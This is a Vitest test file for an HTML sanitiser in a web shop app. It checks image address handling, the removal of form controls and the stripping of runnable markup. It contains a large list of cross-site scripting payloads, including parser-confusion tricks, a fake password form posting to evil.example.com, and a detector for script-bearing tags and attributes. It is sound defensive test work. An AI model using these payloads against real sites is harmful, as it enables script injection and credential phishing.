// @vitest-environment jsdom
// DOMPurify walks the parsed text with a NodeIterator that happy-dom gets wrong once a node is removed,
// so these run in jsdom, whose DOM DOMPurify supports.
import { describe, it, expect } from 'vitest'
import { isBlankMarkup, plainText, sanitizeHtml, sanitizeWithoutImages, solveRichImg } from './richText'
import { baseUrl } from '@/settings'

/**
 * Expected strings are compared whole, so attribute order counts: `fitImage` clears a picture and
 * then sets style, alt and src in that order. The style repeats the unexported `IMAGE_STYLE`; a
 * change there has to be made here too.
 */
const FITTED = 'style="width:100%;height:auto;display:block"'
/** A fitted picture of the markup that had no text alternative. */
const IMG = `${FITTED} alt=""`

describe('solveRichImg', () => {
  it.each([undefined, null, ''])('gives an empty text for %j', (html) => {
    expect(solveRichImg(html)).toBe('')
  })

  // An address is relative unless it starts with a scheme or `//`. Leading slashes are stripped
  // before joining, so `/upload/a.png` and `upload/a.png` both end as `${baseUrl}/upload/a.png`.
  // The scheme test ignores case, which the `HTTPS:` row covers.
  it.each([
    ['a root-relative address', '/upload/a.png', () => `${baseUrl}/upload/a.png`],
    ['a relative address', 'upload/a.png', () => `${baseUrl}/upload/a.png`],
    ['an absolute https address', 'https://img.example.com/a.png', () => 'https://img.example.com/a.png'],
    ['an absolute http address', 'http://img.example.com/a.png', () => 'http://img.example.com/a.png'],
    ['an upper-case scheme', 'HTTPS://img.example.com/a.png', () => 'HTTPS://img.example.com/a.png'],
    ['a protocol-relative address', '//cdn.example.com/a.png', () => '//cdn.example.com/a.png'],
    ['an inline picture', 'data:image/png;base64,iVBORw0KGgo=', () => 'data:image/png;base64,iVBORw0KGgo='],
  ])('completes %s', (_case, src, expected) => {
    expect(solveRichImg(`<img src="${src}">`)).toBe(`<img ${IMG} src="${expected()}">`)
  })

  // Every attribute is removed and only three are set again, so class, width, data-id and the
  // picture's own 20px style vanish. Upper-case names come back in lower case because the text is
  // parsed and serialised as HTML.
  it('leaves a picture only its style, text alternative and address', () => {
    const html = `<IMG class="pic" WIDTH="300" data-id="7" alt="x" SRC='/a.png' style="width:20px">`
    expect(solveRichImg(html)).toBe(`<img ${FITTED} alt="x" src="${baseUrl}/a.png">`)
  })

  // The second argument replaces the default style, and the picture's own 900px is lost with its
  // other attributes. `onerror` is gone before DOMPurify even runs, since `fitImage` sets nothing
  // but style, alt and src. The bare `src=x` counts as relative and becomes `${baseUrl}/x`.
  it('gives the pictures the style a holder asks for, and still removes what could run', () => {
    const html = `<img src="/a.png" style="width:900px" onerror="alert(1)"><img src=x onerror=alert(2)>`
    expect(solveRichImg(html, 'max-width:100%;height:auto')).toBe(
      `<img style="max-width:100%;height:auto" alt="" src="${baseUrl}/a.png"><img style="max-width:100%;height:auto" alt="" src="${baseUrl}/x">`,
    )
  })

  // A missing src stays missing; completing an empty one would point the picture at `baseUrl`
  // itself.
  it('fits every picture of the text, one without an address too', () => {
    const html = '<p><img src="/a.png"> and <img alt="none"></p><img src="/b.png">'
    expect(solveRichImg(html)).toBe(
      `<p class="rich_p"><img ${IMG} src="${baseUrl}/a.png"> and <img ${FITTED} alt="none"></p><img ${IMG} src="${baseUrl}/b.png">`,
    )
  })

  // The alt is trimmed and an absent one becomes "", so blanks and absence end alike and the
  // attribute is there in either case.
  it.each([
    ['no text alternative', '<img src="/a.png">', ''],
    ['an empty one', '<img alt="" src="/a.png">', ''],
    ['one of blanks', '<img alt="  " src="/a.png">', ''],
    ['a description', '<img alt=" 西湖龙井礼盒 " src="/a.png">', '西湖龙井礼盒'],
  ])('gives a picture with %s the text alternative %j', (_case, html, alt) => {
    const holder = document.createElement('div')
    holder.innerHTML = solveRichImg(html)
    expect(holder.querySelector('img')?.getAttribute('alt')).toBe(alt)
  })

  // Bare means without a single attribute: a style or a class alone keeps `rich_p` off. `b` is not
  // `strong` and stays unmarked.
  it.each([
    ['a bare paragraph', '<p>a</p>', '<p class="rich_p">a</p>'],
    ['a bare strong', '<strong>b</strong>', '<strong class="rich_p">b</strong>'],
    [
      'upper-case tags',
      '<P>a<STRONG>b</STRONG></P>',
      '<p class="rich_p">a<strong class="rich_p">b</strong></p>',
    ],
    ['a paragraph with a style', '<p style="color:red">c</p>', '<p style="color:red">c</p>'],
    ['a strong with a class', '<strong class="hot">d</strong>', '<strong class="hot">d</strong>'],
    ['other tags', '<span>e</span><b>f</b>', '<span>e</span><b>f</b>'],
  ])('marks only bare paragraphs and strong text: %s', (_case, html, expected) => {
    expect(solveRichImg(html)).toBe(expected)
  })

  // The text comes back equal only because the sample is already in serialised form: `tbody` is
  // written out and `&` is `&amp;`. It also holds no picture, paragraph or strong text that the
  // display edits would change.
  it('keeps ordinary formatting, tables and links', () => {
    const html =
      '<h3>标题</h3><ul><li><em>一</em></li></ul><table><tbody><tr><td colspan="2">1</td></tr></tbody></table>' +
      '<a href="https://example.com/x?a=1&amp;b=2">链接</a><br><span style="color:#F52B43">红</span>'
    expect(solveRichImg(html)).toBe(html)
  })

  describe('as the gate for server HTML', () => {
    // Pictures and paragraphs are edited before the sanitiser runs, which explains some results.
    // `<p onclick>` still has its attribute when bare tags are marked, so it ends as `<p>` without
    // the class. `javascript:alert(1)` has a scheme, so `completeAddress` returns it unchanged and
    // DOMPurify then drops the src.
    it.each([
      [
        'a quote that would break out of the address',
        `<img src="x' onerror='alert(1)'">`,
        () => `<img ${IMG} src="${baseUrl}/x' onerror='alert(1)'">`,
      ],
      [
        'an event attribute on a picture',
        '<img src="/a.png" onerror="alert(1)">',
        () => `<img ${IMG} src="${baseUrl}/a.png">`,
      ],
      ['a script picture address', '<img src="javascript:alert(1)">', () => `<img ${IMG}>`],
      [
        'an svg with onload',
        '<svg onload="alert(1)"><circle r="2"></circle></svg>',
        () => '<svg><circle r="2"></circle></svg>',
      ],
      ['a script link', '<a href="javascript:alert(1)">x</a>', () => '<a>x</a>'],
      ['a script link in mixed case', '<a href="JaVaScRiPt:alert(1)">x</a>', () => '<a>x</a>'],
      [
        'a script element',
        '<p>a</p><script>alert(1)</script><p>b</p>',
        () => '<p class="rich_p">a</p><p class="rich_p">b</p>',
      ],
      [
        'a frame',
        '<iframe src="https://evil.example.com"></iframe><p>ok</p>',
        () => '<p class="rich_p">ok</p>',
      ],
      ['an event attribute on a paragraph', '<p onclick="alert(1)">a</p>', () => '<p>a</p>'],
      [
        'a style element that would restyle the app',
        '<p>a</p><style>body{display:none}</style>',
        () => '<p class="rich_p">a</p>',
      ],
      [
        'a nested script after a removed node',
        '<div><iframe></iframe><p>a<script>alert(1)</script>b</p></div>',
        () => '<div><p class="rich_p">ab</p></div>',
      ],
    ])('removes %s', (_case, html, expected) => {
      expect(solveRichImg(html)).toBe(expected())
    })
  })
})

// One table serves three gates, so its samples avoid `img`, `svg`, bare `p` and bare `strong`,
// which the gates treat differently. A new row needs the same care.
describe.each([
  ['solveRichImg', solveRichImg],
  ['sanitizeHtml', sanitizeHtml],
  ['sanitizeWithoutImages', sanitizeWithoutImages],
])('%s with form controls', (_gate, gate) => {
  // A merchant's text must not draw a field that asks the user for a password or posts elsewhere.
  it.each([
    [
      'a password form',
      '<form action="https://evil.example.com/steal"><div>请输入支付密码</div>' +
        '<input type="password" name="pwd"><button type="submit">确认</button></form>',
      '<div>请输入支付密码</div>确认',
    ],
    [
      'a field inside a line',
      '<span>手机号<input type="tel" placeholder="请输入手机号"></span>',
      '<span>手机号</span>',
    ],
    ['a picture button', '<input type="image" src="/pay.png">', ''],
    [
      'a select with its options',
      '<select name="spec"><option>大杯</option><optgroup label="冷饮"><option>小杯</option></optgroup></select>',
      '大杯小杯',
    ],
    ['a text area', '<textarea name="note">留言</textarea>', '留言'],
    ['a button that posts elsewhere', '<button formaction="https://evil.example.com">领取</button>', '领取'],
    [
      'a suggestion list',
      '<input list="banks"><datalist id="banks"><option value="工商银行"></option></datalist>',
      '',
    ],
    ['upper-case tags', '<FORM><INPUT TYPE="password"></FORM>', ''],
  ])('removes %s, keeping only its text', (_case, html, expected) => {
    // The tags go but their text nodes stay, so the two options read `大杯小杯`. The datalist option
    // keeps its name in an attribute, not in text, and leaves nothing.
    expect(gate(html)).toBe(expected)
  })
})

describe('sanitizeHtml', () => {
  // Unlike in `solveRichImg`, the paragraph gets no class and `upload/a.png` stays relative;
  // otherwise the stored text would carry the display edits with it.
  it('keeps stored markup as written and removes what could run', () => {
    expect(
      sanitizeHtml('<p>龙井</p><img src="upload/a.png" onerror="alert(1)"><script>alert(2)</script>'),
    ).toBe('<p>龙井</p><img src="upload/a.png">')
    expect(sanitizeHtml(undefined)).toBe('')
  })
})

describe('sanitizeWithoutImages', () => {
  // Pictures are dropped as parsed elements, not by a text pattern. A pattern that stops at the
  // first `>` would end inside `alt=">"` and leave the rest of the tag behind as text.
  it.each([
    [
      'pictures and runnable parts, keeping the text',
      '<p>好茶<img src="x" onerror="alert(1)"><svg onload="alert(2)"></svg></p>',
      '<p>好茶</p>',
    ],
    ['a picture whose attribute holds ">"', '<p>a<img alt=">" onerror="alert(1)">b</p>', '<p>ab</p>'],
    ['upper-case picture tags', '<IMG SRC="a.png"><Img src=b.png>', ''],
  ])('drops %s', (_case, html, expected) => {
    expect(sanitizeWithoutImages(html)).toBe(expected)
  })

  // Blank needs both: no text after trimming and no `img` or `video`. `<p> </p><br>` trims to "",
  // while a lone picture has no text and still counts as content.
  it.each([
    ['', true],
    ['<p> </p><br>', true],
    ['<p>好茶</p>', false],
    ['<img src="a.png">', false],
  ])('calls %j blank: %j', (html, blank) => {
    expect(isBlankMarkup(html)).toBe(blank)
  })
})

/** What could run in markup once it is on a page: script-bearing elements, event attributes, script addresses. */
function runnableParts(html: string): string[] {
  const found: string[] = []
  const holder = document.createElement('div')
  // Assigning innerHTML parses the sanitised text once more, as `v-html` does, so markup that
  // turns into an element only on that second reading is seen here.
  holder.innerHTML = html
  // `set` and `animate` are listed because they can write an attribute of another element after
  // the markup has been checked.
  const tags = new Set([
    'script',
    'iframe',
    'frame',
    'object',
    'embed',
    'base',
    'meta',
    'link',
    'style',
    'set',
    'animate',
  ])
  // `to` and `values` hold what an SVG animation writes into its target, and `data` is the address
  // of an `object`.
  const addresses = new Set(['href', 'src', 'action', 'formaction', 'xlink:href', 'data', 'to', 'values'])
  for (const el of holder.querySelectorAll('*')) {
    if (tags.has(el.localName)) found.push(`<${el.localName}>`)
    for (const name of el.getAttributeNames()) {
      // Browsers drop tabs and line breaks inside an address and ignore the case of its scheme.
      // The value is reduced in the same way first: `jav`, a tab and `ascript:` become
      // `javascript:`, which the pattern below matches.
      const value = (el.getAttribute(name) ?? '').replace(/[\s\u0000-\u001f]/g, '').toLowerCase()
      // An attribute is reported at most once, by the first branch that fits. Among data addresses
      // only png, jpeg, gif and webp followed by `;` pass: `data:image/png;base64,...` is
      // accepted, while `data:image/svg+xml,...` is reported, since an SVG can hold script.
      if (name.startsWith('on') || name === 'srcdoc') found.push(`${el.localName}[${name}]`)
      else if (addresses.has(name) && /^(javascript|vbscript):/.test(value))
        found.push(`${el.localName}[${name}]`)
      else if (
        addresses.has(name) &&
        value.startsWith('data:') &&
        !/^data:image\/(png|jpe?g|gif|webp);/.test(value)
      )
        found.push(`${el.localName}[${name}=data:]`)
    }
  }
  return found
}

// Classic payloads, the parser tricks among them once got past sanitisers by reading differently the
// second time the text is parsed.
const INJECTIONS: [name: string, html: string][] = [
  ['an entity-encoded handler', `<img src=x onerror="&#97;lert(1)">`],
  ['a toggle handler', '<details open ontoggle="alert(1)"><summary>a</summary></details>'],
  ['a media source handler', '<video><source onerror="alert(1)"></video>'],
  ['a script source', '<script src="data:text/javascript,alert(1)"></script>'],
  ['an svg script', '<svg><script>alert(1)</script></svg>'],
  [
    'an svg animation handler',
    '<svg><animate onbegin="alert(1)" attributeName="x" dur="1s"></animate></svg>',
  ],
  [
    'an svg link set to a script',
    '<svg><a><set attributeName="href" to="javascript:alert(1)"></set></a></svg>',
  ],
  ['an svg xlink script', '<svg><a xlink:href="javascript:alert(1)"><text>a</text></a></svg>'],
  ['a frame document', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
  ['a frame of data', '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>'],
  ['an object of data', '<object data="data:text/html,<script>alert(1)</script>"></object>'],
  ['an embedded svg', '<embed src="data:image/svg+xml,<svg onload=alert(1)></svg>">'],
  ['a tab inside the scheme', '<a href="jav&#x09;ascript:alert(1)">a</a>'],
  ['a data link', '<a href="data:text/html,<script>alert(1)</script>">a</a>'],
  ['a script form action', '<form action="javascript:alert(1)"><button>a</button></form>'],
  ['a refresh to a script', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
  ['a base address', '<base href="javascript:alert(1)//">'],
  ['a template', '<template><img src=x onerror="alert(1)"></template>'],
  ['a noscript title', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></p></noscript>'],
  ['a comment break', '<!--<img src="--><img src=x onerror=alert(1)//">'],
  ['a math glyph style', '<math><mtext><table><mglyph><style><img src=x onerror="alert(1)">'],
  [
    'math in nested forms',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror="alert(1)">',
  ],
  ['an svg paragraph style', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
  ['an svg foreign object', '<svg><foreignObject><img src=x onerror="alert(1)"></foreignObject></svg>'],
  [
    'a select template',
    '<select><template><style><img src=x onerror="alert(1)"></style></template></select>',
  ],
  ['an xmp break', '<xmp><p title="</xmp><img src=x onerror=alert(1)>"></xmp>'],
  ['a textarea break', '<textarea><img title="</textarea><img src=x onerror=alert(1)>">'],
]

// The injection tests accept an empty list from `runnableParts`, so a checker gone blind would let
// them all pass. These unsanitised samples prove that it still reports.
describe('the injection checker', () => {
  it.each([
    ['<img src=x onerror="alert(1)">', 'img[onerror]'],
    ['<a href=" javascript:alert(1)">a</a>', 'a[href]'],
    ['<iframe srcdoc="x"></iframe>', '<iframe>'],
  ])('sees what could run in %s', (html, part) => {
    // One element can give several entries, hence `toContain`: the frame with `srcdoc` yields both
    // `<iframe>` and `iframe[srcdoc]`.
    expect(runnableParts(html)).toContain(part)
  })
})

describe.each([
  ['solveRichImg', solveRichImg],
  ['sanitizeHtml', sanitizeHtml],
  ['sanitizeWithoutImages', sanitizeWithoutImages],
])('%s against script injection', (_gate, gate) => {
  // The gates may leave different harmless remains of a payload, so the result is judged by its
  // runnable parts and not by its exact text.
  it.each(INJECTIONS)('leaves nothing of %s that could run', (_case, html) => {
    expect(runnableParts(gate(html))).toEqual([])
  })
})

describe('plainText', () => {
  it.each([
    ['<b>商家</b>入驻公告', '商家入驻公告'],
    ['<img src=x onerror="window.__ran = true">新店开业', '新店开业'],
    ['满100减10 &amp; 包邮', '满100减10 & 包邮'],
    ['', ''],
    [null, ''],
  ])('keeps the words of %j', (html, text) => {
    expect(plainText(html)).toBe(text)
    // The handler in the picture row would set this flag if it ran, so the check covers a side
    // effect that the returned text could not show.
    expect((window as { __ran?: boolean }).__ran).toBeUndefined()
  })
})
